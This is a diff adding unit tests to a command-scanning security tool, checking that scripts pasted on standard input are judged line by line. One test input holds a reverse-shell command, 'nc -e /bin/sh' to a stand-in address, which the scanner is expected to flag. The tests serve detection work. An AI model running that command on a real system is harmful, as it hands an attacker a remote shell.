@@ -664,6 +664,18 @@ class ScanCommandsTest(ShieldTestBase):
                 self.assertEqual(r.returncode, status, r.stdout + r.stderr)
                 self.assertIn(text, r.stdout + r.stderr)
                 self.assertNotIn("\x1b[", r.stdout)  # no colour off a terminal
+        # `-` reads the command from standard input, lines kept: a pasted script's second line
+        # is judged as a command of its own.
+        for pasted, status in (("echo hi\nnc -e /bin/sh 10.0.0.1 4242\n", 3),
+                               ("cd build\nmake -j4\n", 0), ("\n \n", 2)):
+            with self.subTest(pasted=pasted):
+                r = subprocess.run([ZELTO, "scan", "command", "-"], env=self.env, cwd=self.work,
+                                   input=pasted, capture_output=True, text=True, timeout=60)
+                self.assertEqual(r.returncode, status, r.stdout + r.stderr)
+        self.assertIn("Reverse shell", subprocess.run(
+            [ZELTO, "scan", "command", "-"], env=self.env, cwd=self.work,
+            input="echo hi\nnc -e /bin/sh 10.0.0.1 4242", capture_output=True, text=True,
+            timeout=60).stdout)
         # The script's commands were judged one by one, each finding naming its line.
         r = self.zelto("scan", "file", script)
         self.assertRegex(r.stdout, r"\n  - line 3: ")
